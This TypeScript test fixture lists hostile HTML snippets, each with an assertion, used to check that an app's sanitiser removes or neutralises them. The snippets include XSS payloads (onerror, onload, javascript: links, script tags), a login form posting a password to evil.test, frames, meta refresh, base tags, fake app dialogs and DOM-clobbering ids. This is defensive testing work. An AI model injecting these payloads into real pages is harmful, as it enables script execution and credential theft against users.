// HTML that was seen to restyle, cover, navigate or script the app when placed
// in its page: every place that puts member or server HTML into the page is
// checked against it. Each check runs on the element that holds the result.
import { expect } from 'vitest';

/**
 * Each row holds a case title, the HTML to place and a check that throws through `expect` when the
 * result breaks its rule. Checks ending in `toBeNull` or `not.toContain` also pass when the whole
 * input was dropped. Those ending in `toBe(false)` ask for more: with the element gone, `?.` gives
 * undefined and the check fails, so the link must stay and lose only its `href`. `querySelector`
 * sees descendants only, so pass the element around the result.
 */
export const hostileHtml: [string, string, (page: HTMLElement) => void][] = [
  [
    'a style element after text',
    'x<style>ion-app{visibility:hidden}</style>',
    (p) => expect(p.querySelector('style')).toBeNull(),
  ],
  [
    'a form that posts a password elsewhere',
    '<form action="https://evil.test/steal" method="post"><input type="password"><button>Sign in</button></form>',
    (p) => expect(p.querySelector('form, input, button')).toBeNull(),
  ],
  [
    'a fixed cover above everything',
    '<div style="position:fixed;inset:0;z-index:2147483647">cover</div>',
    (p) => expect(p.querySelector('[style]')).toBeNull(),
  ],
  [
    'an image with onerror',
    '<img src="https://x.test/a.png" onerror="alert(1)">',
    (p) => expect(p.querySelector('[onerror]')).toBeNull(),
  ],
  [
    'a javascript: link',
    '<a href="javascript:alert(1)">go</a>',
    (p) => expect(p.querySelector('a')?.hasAttribute('href')).toBe(false),
  ],
  [
    'a javascript: address in SVG xlink:href',
    '<svg><a xlink:href="javascript:alert(1)"><text>go</text></a></svg>',
    (p) => expect(p.innerHTML).not.toContain('javascript:'),
  ],
  [
    'an SVG with onload',
    '<svg onload="alert(1)"><circle r="2"/></svg>',
    (p) => expect(p.innerHTML).not.toContain('onload'),
  ],
  ['a frame', '<iframe src="https://evil.test"></iframe>', (p) => expect(p.querySelector('iframe')).toBeNull()],
  [
    'a refresh to another page',
    '<meta http-equiv="refresh" content="0;url=https://evil.test">',
    (p) => expect(p.querySelector('meta')).toBeNull(),
  ],
  ['a base address', '<base href="https://evil.test/">', (p) => expect(p.querySelector('base')).toBeNull()],
  ['a script', '<p>hi</p><script>alert(1)</script>', (p) => expect(p.querySelector('script')).toBeNull()],
  [
    'an app link scheme',
    '<a href="intent://x#Intent;end">open</a>',
    (p) => expect(p.querySelector('a')?.hasAttribute('href')).toBe(false),
  ],
  [
    "the app's own class names (a fake dialog over the page)",
    '<div class="app-dialog-backdrop"><div class="app-dialog">Session expired <a class="notification-link">Sign in</a></div></div>',
    (p) => expect(p.querySelector('[class]')).toBeNull(),
  ],
  [
    "ids and names that could stand for the app's own",
    '<p id="root">x</p><a name="main" href="https://x.test/">y</a><img name="user2" src="https://m.test/p.png">',
    (p) => {
      // Gives two values per element, with an empty string for whichever attribute is absent: a
      // paragraph whose id became `user-content-root` yields `['user-content-root', '']`.
      const named = [...p.querySelectorAll('[id], [name]')].flatMap((e) => [e.id, e.getAttribute('name') ?? '']);
      // Empty values go first, as they would fail the prefix test. Removing a name and prefixing
      // it both pass; a bare `user2` would stay in the list and show in the failure.
      expect(named.filter((value) => value !== '' && !value.startsWith('user-content-'))).toEqual([]);
      // These selectors match whole values, so `user-content-main` does not count as `main`.
      expect(p.querySelector('#root, [name="main"], [name="user2"]')).toBeNull();
    },
  ],
  [
    'an open dialog',
    '<dialog open><p>Session expired</p></dialog>',
    (p) => expect(p.querySelector('dialog')).toBeNull(),
  ],
  [
    'a popover in the top layer',
    '<div popover="manual" id="cover">cover</div>',
    (p) => expect(p.querySelector('[popover]')).toBeNull(),
  ],
  [
    'an image-map area with a javascript: address',
    '<img src="https://m.test/p.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="javascript:alert(1)"></map>',
    (p) => {
      // The area itself must survive without its address, since a missing area gives undefined,
      // not false. The map and the image's `usemap` have to be renamed together: a map named
      // `user-content-m` needs `#user-content-m`.
      expect(p.querySelector('area')?.hasAttribute('href')).toBe(false);
      // The image still finds its map under the map's new name.
      expect(p.querySelector('img')?.getAttribute('usemap')).toBe(`#${p.querySelector('map')?.getAttribute('name')}`);
    },
  ],
];
